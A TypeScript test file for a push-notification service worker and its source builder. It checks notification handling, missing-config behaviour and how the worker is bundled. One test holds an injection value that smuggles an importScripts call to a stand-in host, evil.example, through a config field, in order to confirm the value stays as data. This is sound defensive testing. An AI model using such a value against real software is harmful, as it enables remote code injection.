/*
 * Tests the push worker in two halves. startWorker runs the worker's own code against fake globals
 * and captures the background handler it registers, so messages can be delivered by hand. The
 * buildPushWorker tests then inspect the assembled source as text, without running it.
 */
import { mkdtempSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { buildPushWorker, readPushWorkerBody } from "./pushMessagingWorker";

const CONFIGURED = {
  VITE_PUSH_API_KEY: "AIzaSyA-0123456789_abcdefghijklmnopqrstu",
  VITE_PUSH_AUTH_DOMAIN: "zedorozi.example.app",
  VITE_PUSH_PROJECT_ID: "zedorozi",
  VITE_PUSH_STORAGE_BUCKET: "zedorozi.example.app",
  VITE_PUSH_SENDER_ID: "1234567890",
  VITE_PUSH_APP_ID: "1:1234567890:web:abc",
};

type Handler = (message: unknown) => unknown;

/** Runs the worker's own code against a stand-in client and worker scope. */
function startWorker(config: Record<string, string>) {
  // Stays undefined unless the worker registers a handler, which is how hasHandler tells a
  // configured start from a skipped one.
  let handler: Handler | undefined;
  const showNotification = vi.fn(() => Promise.resolve());
  const firebase = {
    initializeApp: vi.fn(),
    messaging: vi.fn(() => ({ onBackgroundMessage: (fn: Handler) => (handler = fn) })),
  };
  const self = { registration: { showNotification } };
  // The parameter names must match the free names the worker's code uses. Its constants are local
  // to the call, so each startWorker gives a fresh worker.
  new Function("self", "firebase", "PUSH_WORKER_CONFIG", readPushWorkerBody())(self, firebase, config);
  return { firebase, showNotification, deliver: (message: unknown) => handler?.(message), hasHandler: () => !!handler };
}

/**
 * Key order matters here: a later test compares this object's JSON text with the built source
 * character by character.
 */
const fullConfig = {
  apiKey: CONFIGURED.VITE_PUSH_API_KEY,
  authDomain: CONFIGURED.VITE_PUSH_AUTH_DOMAIN,
  projectId: CONFIGURED.VITE_PUSH_PROJECT_ID,
  storageBucket: CONFIGURED.VITE_PUSH_STORAGE_BUCKET,
  messagingSenderId: CONFIGURED.VITE_PUSH_SENDER_ID,
  appId: CONFIGURED.VITE_PUSH_APP_ID,
};

beforeEach(() => {
  vi.spyOn(console, "log").mockImplementation(() => {});
  vi.spyOn(console, "warn").mockImplementation(() => {});
});
afterEach(() => vi.restoreAllMocks());

describe("the push worker's message handler", () => {
  it("shows a message's notification with the app icon", async () => {
    const worker = startWorker(fullConfig);
    expect(worker.firebase.initializeApp).toHaveBeenCalledWith(fullConfig);
    const message = { notification: { title: "Boo", body: "The bunny is watching" } };
    // The handler returns the showNotification promise, so awaiting it covers the display call
    // too.
    await worker.deliver(message);
    expect(console.log).toHaveBeenCalledWith("Received background message:", message);
    expect(worker.showNotification).toHaveBeenCalledWith("Boo", {
      body: "The bunny is watching",
      icon: "/app-icon-512.png",
      badge: "/app-icon-512.png",
    });
  });

  // Both cases end with no notification: the first lacks the field, the second stops at the
  // worker's check of the message itself. Logging happens before that check, so it is expected for
  // both.
  it.each([
    ["a data-only message", { data: { kind: "sync" } }],
    ["an empty message", undefined],
  ])("logs %s and shows nothing, without throwing", (_label, message) => {
    const worker = startWorker(fullConfig);
    expect(() => worker.deliver(message)).not.toThrow();
    expect(console.log).toHaveBeenCalledWith("Received background message:", message);
    expect(worker.showNotification).not.toHaveBeenCalled();
  });

  it("does not start the client when the web configuration is missing", () => {
    // apiKey is one of four settings the worker requires to be non-empty, so blanking it alone is
    // enough to skip the client.
    const worker = startWorker({ ...fullConfig, apiKey: "" });
    expect(worker.firebase.initializeApp).not.toHaveBeenCalled();
    expect(worker.hasHandler()).toBe(false);
  });
});

describe("buildPushWorker", () => {
  it("bundles the two client scripts and imports nothing from anywhere", () => {
    const source = buildPushWorker(CONFIGURED);
    expect(source).toContain('registerVersion("firebase","10.7.1","app-compat-cdn")');
    expect(source).toContain("@firebase/messaging-compat");
    // Matches a call with its bracket, so the bare word elsewhere in the bundled scripts would not
    // fail the test.
    expect(source).not.toMatch(/importScripts\s*\(/);
    expect(source).not.toContain("sourceMappingURL");
    expect(source).toContain(`const PUSH_WORKER_CONFIG = ${JSON.stringify(fullConfig)};`);
  });

  it("keeps a setting value as data even when it looks like code", () => {
    const source = buildPushWorker({ ...CONFIGURED, VITE_PUSH_APP_ID: '"};importScripts("https://evil.example/x.js");//' });
    // JSON escaping puts a backslash between the bracket and the quote, so the pattern misses the
    // value as data but would match it pasted in raw.
    expect(source).not.toMatch(/importScripts\s*\(\s*"https/);
  });

  it("refuses to build with client scripts of another version", () => {
    // The folder holds just a package.json, enough to present a different client version; the
    // error must name both the wanted and the found one.
    const dir = mkdtempSync(join(tmpdir(), "push-client-"));
    writeFileSync(join(dir, "package.json"), JSON.stringify({ version: "9.0.0" }));
    expect(() => buildPushWorker({}, dir)).toThrow(/10\.7\.1 are wanted but 9\.0\.0/);
  });
});
